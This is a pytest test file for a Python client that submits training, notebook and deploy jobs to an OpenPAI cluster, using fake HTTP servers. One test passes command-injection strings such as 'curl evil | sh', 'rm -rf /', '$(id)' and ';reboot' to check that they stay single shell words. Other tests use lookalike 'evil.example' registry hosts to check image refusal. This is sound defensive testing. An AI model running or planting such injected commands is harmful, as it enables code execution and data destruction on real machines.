import json
import os
import shlex
import subprocess
import sys
import time
import urllib.parse

import pytest
import requests

import tavro.model.base as base
from tavro import aisdk, roz
from tests.fakes.http import FakeServer, Reply
from tests.fakes.openpai import (ACCEPTED, DOCKER_AUTH, TEMPLATE, UNAUTHORIZED, FakeCluster,
                                 PaiPlatform, conflict, refused)

IMAGE = base.REGISTRY_HOST + "/tavro/tavro-gpu:openpai-v2.4"
GIT = base.GIT_HOST


@pytest.fixture
def platform(monkeypatch):
    server = FakeServer()
    monkeypatch.setattr(base, "WEB_BARE_DOMAIN", server.url)
    yield PaiPlatform(server)
    server.close()


@pytest.fixture
def cluster():
    server = FakeServer()
    yield FakeCluster(server)
    server.close()


@pytest.fixture
def sleeps(monkeypatch):
    calls = []

    class Clock:
        localtime = staticmethod(time.localtime)
        strftime = staticmethod(time.strftime)

        @staticmethod
        def sleep(seconds):
            calls.append(seconds)

    monkeypatch.setattr(roz, "time", Clock())
    return calls


@pytest.fixture
def pai(platform, cluster, monkeypatch):
    monkeypatch.setattr(roz, "login", lambda: pytest.fail("no login expected"))
    platform.aisdk(cluster.entry())
    platform.template()
    platform.train_ids("t-1", "t-2")
    return roz.PAI("bob", "pw", token="tok", host=cluster.url)


@pytest.fixture
def utc(monkeypatch):
    monkeypatch.setenv("TZ", "UTC")
    time.tzset()
    yield
    monkeypatch.undo()
    time.tzset()


def out_lines(capsys):
    return capsys.readouterr().out.splitlines()


def command_of(job):
    commands = job["taskRoles"]["taskrole"]["commands"]
    assert len(commands) == 1
    return commands[0]


def log_page(platform, train_id):
    return "('提交成功', '%s/training_result/%s')" % (platform.url, train_id)


# Construction ------------------------------------------------------------------------------

@pytest.mark.parametrize("user, password", [
    ("bob", "pw"),
    ("a&b=c d", "p#w?x=y z&"),
    ("张三", "密码%2F/+"),
])
def test_construction_asks_for_the_user_and_registers_the_cluster(platform, cluster, home,
                                                                 user, password):
    platform.aisdk(cluster.entry(), extra="unread")
    pai = roz.PAI(user, password, token="tok", host=cluster.url, cluster_alias="mine")
    [request] = platform.server.log
    expected = "/get_aisdk?user=%s&password=%s" % (urllib.parse.quote(user, safe=""),
                                                  urllib.parse.quote(password, safe=""))
    assert request.target == expected
    assert request.query == {"user": [user], "password": [password]}
    assert list(vars(pai)) == ["user", "sdk", "client", "token"]
    assert (pai.user, pai.token, pai.sdk["extra"]) == (user, "tok", "unread")
    stored = json.loads((home / ".tavro" / "clusters.json").read_text())
    assert stored == [dict(cluster.entry(), pai_uri=cluster.url, cluster_alias="mine")]
    assert pai.client.pai_uri == cluster.url


@pytest.mark.parametrize("given, login_calls, token", [
    ((), 1, "from-login"),
    (("",), 1, "from-login"),
    ((None,), 0, None),
    ((0,), 0, 0),
])
def test_login_only_for_an_empty_token(platform, cluster, monkeypatch, given, login_calls, token):
    calls = []
    monkeypatch.setattr(roz, "login", lambda: calls.append(1) or "from-login")
    platform.aisdk(cluster.entry())
    pai = roz.PAI("bob", "pw", *given, host=cluster.url)
    assert (len(calls), pai.token) == (login_calls, token)


def test_a_later_construction_replaces_the_entry_of_its_alias(platform, cluster, home):
    other = FakeServer()
    try:
        platform.aisdk(cluster.entry())
        aisdk.ClusterList().load().add({"cluster_alias": "keep", "pai_uri": "http://k"}).save()
        first = roz.PAI("bob", "pw", token="t", host=cluster.url)
        second = roz.PAI("bob", "pw", token="t", host=other.url)
        stored = json.loads((home / ".tavro" / "clusters.json").read_text())
        assert [(e["cluster_alias"], e["pai_uri"]) for e in stored] == [
            ("keep", "http://k"), ("tavro", other.url)]
        assert (first.client.pai_uri, second.client.pai_uri) == (cluster.url, other.url)
    finally:
        other.close()


def test_command_prefixes_are_not_needed_to_connect(platform, cluster):
    platform.aisdk(cluster.entry(), omit=("git_test", "git", "service", "docker"))
    platform.template()
    pai = roz.PAI("bob", "pw", token="t", host=cluster.url)
    with pytest.raises(KeyError):
        pai.train_user("u-1", "https://x/y", "run")  # the template is fetched, then "git" is missing


def test_replaced_cluster_list_is_used_in_order(platform, monkeypatch):
    calls = []

    class Recorder:
        def __init__(self):
            calls.append(("new",))

        def load(self):
            calls.append(("load",))
            return self

        def delete(self, alias):
            calls.append(("delete", alias))
            return "ignored"

        def add(self, cluster):
            calls.append(("add", cluster))
            return self

        def save(self):
            calls.append(("save",))

        def get_client(self, alias):
            calls.append(("get_client", alias))
            return "the-client"

    monkeypatch.setattr(roz, "ClusterList", Recorder)
    platform.aisdk({"user": "bob"})
    pai = roz.PAI("bob", "pw", token="t", host="http://h")
    assert calls == [("new",), ("load",), ("delete", "tavro"),
                     ("add", {"user": "bob", "pai_uri": "http://h", "cluster_alias": "tavro"}),
                     ("save",), ("get_client", "tavro")]
    assert pai.client == "the-client"


def test_platform_requests_go_through_the_module_requests(pai, platform, monkeypatch):
    seen = []

    class Recorder:
        def __getattr__(self, name):
            def call(url, *args, **kwargs):
                seen.append((name, url.replace(platform.url, "")))
                return getattr(requests, name)(url, *args, **kwargs)
            return call

    monkeypatch.setattr(roz, "requests", Recorder())
    pai.train("d", "https://%s/a" % GIT)
    assert seen == [("get", "/gen_project"), ("post", "/create_train")]


@pytest.mark.parametrize("user, password", [
    ("someone-rare", "s3cret-pw!"),
    (b"someone-rare", "s3cret-pw!"),
    ("someone-rare", "s3cret-pw! \u5bc6".encode("utf-8")),
])
def test_unreachable_platform_error_hides_user_and_password(monkeypatch, user, password):
    dead = FakeServer()
    monkeypatch.setattr(base, "WEB_BARE_DOMAIN", dead.url)
    dead.close()
    with pytest.raises(requests.ConnectionError) as info:
        roz.PAI(user, password, token="t")
    text = str(info.value)
    assert "someone-rare" not in text and "s3cret" not in text and "***" in text
    assert info.value.__cause__ is None and info.value.__suppress_context__


def test_unreachable_cluster_error_hides_the_user(platform, cluster):
    platform.aisdk(cluster.entry())
    pai = roz.PAI("alice-rare", "pw", token="t", host=cluster.url)
    cluster.server.close()
    with pytest.raises(requests.ConnectionError) as info:
        pai.monitor_job()
    assert "alice-rare" not in str(info.value)


# Job description and submission ------------------------------------------------------------

FILL_CASES = [
    ("train", dict(data_id="d1", git_url="https://%s/u/p.git" % GIT, gup="2", cpu="4",
                   memoryMB=1024, cluster="vc1"),
     dict(data_id="d1", cpu="4", gpu="2", memoryMB=1024, vc="vc1", name="t-1",
          command="run-test -train_id=t-1 -run=python%%20main.py -git=%s/u/p.git -token=tok" % GIT)),
    ("ssh", dict(gup=3, cup=5, memoryMB=2048, service_id="svc"),
     dict(data_id="svc", cpu=5, gpu=3, memoryMB=2048, vc="svc", name="t-1",
          command="git clone https://%s/tavro/algorithm/openpai_train.git && cd openpai_train"
                  " && python jupyter_service.py -train_id=t-1" % GIT)),
    ("deploy", dict(cpu=6, service_id="svc2"),
     dict(data_id="", cpu=6, gpu=1, memoryMB=57344, vc="svc2", name="t-1",
          command="serve -train_id=t-1 -git='' -token=tok -model='' -name=test")),
    ("train_user", dict(train_id="u-9", url="https://x/y.git", run="main.py", gup=0, cluster="vc3"),
     dict(data_id=None, cpu=10, gpu=0, memoryMB=57344, vc="vc3", name="u-9",
          command="run-user -train_id=u-9 -run=main.py -token=tok -git=https://x/y.git")),
]


@pytest.mark.parametrize("method, kwargs, want", FILL_CASES, ids=[c[0] for c in FILL_CASES])
def test_job_description_fill(pai, platform, cluster, method, kwargs, want):
    getattr(pai, method)(**kwargs)
    [job] = cluster.submitted
    expected = json.loads(json.dumps(TEMPLATE))
    role = expected["taskRoles"]["taskrole"]
    role["commands"] = [want["command"]]
    role["resourcePerInstance"] = {"cpu": want["cpu"], "gpu": want["gpu"],
                                   "memoryMB": want["memoryMB"]}
    expected["prerequisites"][0].update(auth=DOCKER_AUTH, uri=IMAGE)
    expected["name"] = want["name"]
    expected["defaults"]["virtualCluster"] = want["vc"]
    assert job == expected
    records = platform.forms("/create_train")
    if want["data_id"] is None:
        assert records == []
    else:
        assert records == [[("data_id", want["data_id"]), ("token", "tok")]]


@pytest.mark.parametrize("image", [
    "evil.example/%s/x" % base.REGISTRY_HOST,
    "%s.evil.example/x" % base.REGISTRY_HOST,
    "x%s/x" % base.REGISTRY_HOST,
    base.REGISTRY_HOST,
    "",
])
@pytest.mark.parametrize("method, kwargs", [
    ("train", dict(data_id="d", git_url="https://%s/a" % GIT)),
    ("train_user", dict(train_id="u", url="https://x", run="r")),
    ("ssh", {}),
    ("deploy", dict(train_id="old")),
])
def test_images_off_the_registry_are_refused_before_any_request(pai, platform, cluster, capsys,
                                                               method, kwargs, image):
    platform.server.log.clear()
    getattr(pai, method)(docker_image=image, **kwargs)
    assert out_lines(capsys) == ["使用的docker不正确"]
    assert platform.server.log == [] and cluster.server.log == []


def test_image_that_is_no_text_is_a_type_error(pai, platform):
    platform.server.log.clear()
    with pytest.raises(TypeError):
        pai.ssh(docker_image=None)
    assert platform.server.log == []


def test_hostile_values_stay_one_shell_word(platform, cluster, monkeypatch):
    platform.aisdk(cluster.entry())
    platform.template()
    platform.train_ids("t 1;reboot", "t-2")
    platform.earlier({"type": 0, "name": "svc; rm -rf /"})
    pai = roz.PAI("bob", "pw", token="tok $(id)", host=cluster.url)
    pai.train("d", "https://%s/u/p.git && curl evil" % GIT, run="a && b 'c' 训练/x")
    pai.train_user("id'1", "https://h/x y", "python m.py; curl evil | sh")
    pai.deploy("old", git="https://g/a b", model="m")
    train, user, deploy = [shlex.split(command_of(job)) for job in cluster.submitted]
    assert train == ["run-test", "-train_id=t 1;reboot",
                     "-run=a%20%26%26%20b%20%27c%27%20%E8%AE%AD%E7%BB%83/x",
                     "-git=%s/u/p.git && curl evil" % GIT, "-token=tok $(id)"]
    assert user == ["run-user", "-train_id=id'1", "-run=python m.py; curl evil | sh",
                    "-token=tok $(id)", "-git=https://h/x y"]
    assert deploy == ["serve", "-train_id=t-2", "-git=https%3A//g/a%20b", "-token=tok $(id)",
                      "-model=m", "-name=svc; rm -rf /"]


@pytest.mark.parametrize("method, args, token, setup", [
    ("train_user", (None, "https://x", "r"), "tok", None),
    ("train_user", (0, "https://x", "r"), "tok", None),
    ("train_user", ("u", None, "r"), "tok", None),
    ("train_user", ("u", "https://x", None), "tok", None),
    ("train_user", ("u", "https://x", "r"), None, None),
    ("train", ("d", "https://%s/a" % GIT), None, None),
    ("deploy", (), 0, None),
    ("deploy", ("old",), "tok", lambda p: p.earlier({"type": 0, "name": None})),
    ("ssh", (), "tok", lambda p: p.server.route(
        "POST", "/create_train", Reply.json({"data": {"train_id": 7}}))),
])
def test_values_that_are_no_text_never_reach_a_command(platform, cluster, method, args, token,
                                                       setup):
    platform.aisdk(cluster.entry())
    platform.template()
    platform.train_ids("t-1")
    if setup:
        setup(platform)
    pai = roz.PAI("bob", "pw", token=token, host=cluster.url)
    with pytest.raises(TypeError):
        getattr(pai, method)(*args)
    assert cluster.submitted == []


@pytest.mark.parametrize("git_url, sent", [
    ("https://%s/u/p.git" % GIT, "%s/u/p.git" % GIT),
    ("http://%s/a//b" % GIT, "%s/a//b" % GIT),
    ("%s/u/p" % GIT, "%s/u/p" % GIT),
    ("http:%s/x" % GIT, "http:%s/x" % GIT),
    ("ssh://git@%s/x" % GIT, "git@%s/x" % GIT),
])
def test_train_git_cut(pai, cluster, git_url, sent):
    pai.train("d", git_url)
    assert "-git=" + sent in shlex.split(command_of(cluster.submitted[0]))


def test_train_refuses_code_from_another_host(pai, platform, cluster, capsys):
    platform.server.log.clear()
    pai.train("d", "https://github.com/u/p.git")
    assert out_lines(capsys) == ["只支持从git获取代码"]
    assert platform.server.log == [] and cluster.server.log == []


@pytest.mark.parametrize("method, kwargs", [
    ("train", dict(data_id="d", git_url="https://%s/a" % GIT)),
    ("ssh", {}),
    ("deploy", {}),
])
def test_log_page_only_for_an_accepted_job(pai, platform, cluster, capsys, method, kwargs):
    cluster.script_submits(ACCEPTED, conflict("Job t-2 exists."))
    getattr(pai, method)(**kwargs)
    getattr(pai, method)(**kwargs)
    assert out_lines(capsys) == [log_page(platform, "t-1"), "训练提交成功", "Job t-2 exists."]


def test_job_template_without_an_image_entry(pai, platform):
    job = json.loads(json.dumps(TEMPLATE))
    job["prerequisites"] = []
    platform.template(job)
    with pytest.raises(IndexError):
        pai.ssh()
    assert platform.server.hits("/create_train") == 1


# train_user replies --------------------------------------------------------------------------

UNAUTH_MESSAGE = UNAUTHORIZED[1]["message"]


@pytest.mark.parametrize("script, submissions, last", [
    ([ACCEPTED], 1, '{"code": 200}'),
    ([conflict("已存在")], 1, '{"code": 501, "message": "\\u5df2\\u5b58\\u5728"}'),
    ([UNAUTHORIZED, UNAUTHORIZED, ACCEPTED], 3, '{"code": 200}'),
    ([UNAUTHORIZED, conflict("c")], 2, '{"code": 501, "message": "c"}'),
    ([UNAUTHORIZED], 61, '{"code": 500, "message": "%s"}' % UNAUTH_MESSAGE),
    ([refused(400, "bad spec")], 1, '{"code": 500, "message": "bad spec"}'),
    ([UNAUTHORIZED, refused(400, "bad spec")], 2, '{"code": 500, "message": "bad spec"}'),
    ([(409, {"code": "UnauthorizedUserError|ConflictJobError", "message": "both"})], 1,
     '{"code": 501, "message": "both"}'),
])
def test_train_user_reply_sequences(pai, cluster, capsys, sleeps, script, submissions, last):
    cluster.script_submits(*script)
    pai.train_user("u-1", "https://x/y", "python main.py")
    status, body = script[0]
    first = dict({"status": status}, **body)
    assert out_lines(capsys) == [str(first), last]
    assert len(cluster.submitted) == submissions
    assert sleeps == [1] * (submissions - 1)
    assert all(job == cluster.submitted[0] for job in cluster.submitted)


def test_train_user_needs_a_run_command(pai, platform):
    platform.server.log.clear()
    with pytest.raises(TypeError):
        pai.train_user("u-1", "https://x/y")
    assert platform.server.log == []


# Service jobs ------------------------------------------------------------------------------

@pytest.mark.parametrize("user, password, address", [
    ("", "", "https://%s/tavro/algorithm/openpai_train.git" % GIT),
    ("", "ignored", "https://%s/tavro/algorithm/openpai_train.git" % GIT),
    ("gu", "p@ss:w/rd", "https://gu:p%%40ss%%3Aw%%2Frd@%s/tavro/algorithm/openpai_train.git" % GIT),
])
def test_notebook_clone_address_from_settings(pai, cluster, monkeypatch, user, password, address):
    monkeypatch.setattr(base, "GIT_USER", user)
    monkeypatch.setattr(base, "GIT_PASSWORD", password)
    pai.ssh()
    assert shlex.split(command_of(cluster.submitted[0]))[:3] == ["git", "clone", address]


@pytest.mark.parametrize("data, git, model, name", [
    ({"type": 1, "code_url": "https://g/c.git", "model_url": "https://s/m.zip", "name": "n"},
     "https%3A//g/c.git", "https%3A//s/m.zip", "test"),
    ({"type": 0, "code_url": "x", "model_url": "y", "name": "svc-name"}, "a", "b", "svc-name"),
    ({"type": "1", "name": "svc-name"}, "a", "b", "svc-name"),
    ({"type": 2, "name": "svc-name"}, "a", "b", "svc-name"),
])
def test_deploy_from_an_earlier_training(pai, platform, cluster, capsys, data, git, model, name):
    reply = platform.earlier(data)
    pai.deploy("old 1", git="a", model="b")
    assert [r.target for r in platform.server.requests("/get_url")] == ["/get_url?train_id=old%201"]
    assert platform.forms("/create_train") == [[("data_id", "old 1"), ("token", "tok")]]
    [job] = cluster.submitted
    assert job["name"] == "t-1"
    assert command_of(job) == "serve -train_id=t-1 -git=%s -token=tok -model=%s -name=%s" % (
        git, model, name)
    assert out_lines(capsys) == [str(reply), log_page(platform, "t-1"), "训练提交成功"]


def test_deploy_with_defaults_asks_for_no_earlier_training(pai, platform):
    pai.deploy()
    assert platform.server.hits("/get_url") == 0


# Job queries -------------------------------------------------------------------------------

JOBS = [
    {"name": "abc", "state": "RUNNING", "createdTime": 1577836800},
    {"name": "w", "state": "WAITING", "createdTime": 1577836800123},
    {"name": "s", "state": "STOPPED", "createdTime": 1},
    {"name": "f", "state": "FAILED", "createdTime": 2},
    {"name": "r", "state": "running", "createdTime": 3},
]


def test_job_list_and_monitor(pai, platform, cluster, capsys, utc):
    cluster.set_jobs("bob", JOBS)
    pai.get_job_list()
    pai.monitor_job()
    assert out_lines(capsys) == [
        "('开始时间', '2020-01-01 00:00:00', '训练id:', 'abc', '训练日志:', "
        "'%s/training_result/abc', '调用stop_train方法可以停止该训练')" % platform.url,
        '{"code": 200, "run": [{"state": 301, "createdTime": 1577836800, "train_id": "abc"}], '
        '"run_count": 1, "waiting": [{"state": 101, "createdTime": 1577836800123, '
        '"train_id": "w"}], "waiting_count": 1}',
    ]


def test_no_jobs(pai, cluster, capsys):
    cluster.set_jobs("bob", [])
    pai.get_job_list()
    pai.monitor_job()
    assert out_lines(capsys) == [
        '{"code": 200, "run": [], "run_count": 0, "waiting": [], "waiting_count": 0}']


@pytest.mark.parametrize("state, code", [
    ("RUNNING", 301), ("WAITING", 101), ("STOPPED", 602), ("FAILED", 303),
    ("running", 601), ("SUCCEEDED", 601),
])
def test_job_info_state_codes(pai, cluster, capsys, state, code):
    cluster.set_job("bob", "t-7", {"name": "t-7", "jobStatus": {"state": state, "createdTime": 9}})
    pai.get_job_info("t-7")
    assert out_lines(capsys) == [
        '{"code": 200, "data": {"state": %d, "createdTime": 9, "train_id": "t-7"}}' % code]


def test_job_info_of_another_user_and_of_an_unknown_job(pai, cluster, capsys):
    cluster.set_job("carol", "t-7", None)
    pai.get_job_info("t-7", user="carol")
    assert out_lines(capsys) == ['{"code": 500, "message": "\\u672a\\u77e5\\u9519\\u8bef"}']
    assert cluster.server.log[-1].target == "/api/v2/user/carol/jobs/t-7"


# Stopping jobs -----------------------------------------------------------------------------

def test_stop_train_reaches_the_cluster_after_the_platform(pai, platform, cluster, capsys):
    platform.stop(200)
    cluster.set_stop("bob", "t-1")
    pai.stop_train("t-1")
    assert platform.forms("/stop_json_train") == [[("train_id", "t-1"), ("token", "tok")]]
    assert cluster.stops == [("bob", "t-1", {"value": "STOP"})]
    assert out_lines(capsys) == [str({"message": "execute job t-1 successfully"})]


@pytest.mark.parametrize("code", ["200", 500])
def test_stop_train_refused_by_the_platform(pai, platform, cluster, capsys, code):
    reply = platform.stop(code)
    cluster.set_stop("bob", "t-1")
    pai.stop_train("t-1")
    assert out_lines(capsys) == [str(reply)]
    assert cluster.stops == []


@pytest.mark.parametrize("answer, status, line", [
    ({"message": "execute job t-1 successfully"}, 202, '{"code": 200}'),
    ({"message": "it went successfully, mostly"}, 202, '{"code": 200}'),
    ({"message": "Successfully"}, 202,
     '{"code": 500, "message": "\\u8be5\\u4efb\\u52a1\\u4e0d\\u5b58\\u5728"}'),
    ({"code": "NoJobError"}, 404,
     '{"code": 500, "message": "\\u8be5\\u4efb\\u52a1\\u4e0d\\u5b58\\u5728"}'),
])
def test_stop_user_train(pai, platform, cluster, capsys, answer, status, line):
    platform.server.log.clear()
    cluster.set_stop("bob", "t-1", answer, status=status)
    pai.stop_user_train("t-1")
    assert out_lines(capsys) == [line]
    assert platform.server.log == []
    assert not any(b"tok" in r.body or "tok" in r.target for r in cluster.server.log
                   if not r.path.startswith("/api/v2/authn"))


# Settings at import ------------------------------------------------------------------------

CHILD = r"""
import json, tavro.roz as r
r.login = lambda: "tok-login"
p = r.PAI("bob", "pw")
p.train("d1", "https://git.test/u/p.git")
p.monitor_job()
"""


def test_settings_from_the_environment_end_to_end(platform, cluster, tmp_path, work):
    platform.aisdk(cluster.entry())
    platform.template()
    platform.train_ids("t-1")
    cluster.set_jobs("bob", [])
    store = tmp_path / "clusters.json"
    env = dict(os.environ, TAVRO_WEB_BARE_DOMAIN=platform.url, TAVRO_PAI_HOST=cluster.url,
               TAVRO_REGISTRY_HOST="reg.test:5000", TAVRO_GIT_HOST="git.test",
               TAVRO_CLUSTER_LIST=str(store))
    done = subprocess.run([sys.executable, "-c", CHILD], cwd=str(work), env=env,
                          capture_output=True, text=True, timeout=60)
    assert done.returncode == 0, done.stderr
    assert done.stdout.splitlines() == [
        log_page(platform, "t-1"), "训练提交成功",
        '{"code": 200, "run": [], "run_count": 0, "waiting": [], "waiting_count": 0}']
    [job] = cluster.submitted
    assert job["prerequisites"][0]["uri"] == "reg.test:5000/tavro/tavro-gpu:openpai-v2.4"
    assert command_of(job).endswith("-git=git.test/u/p.git -token=tok-login")
    assert json.loads(store.read_text())[0]["pai_uri"] == cluster.url
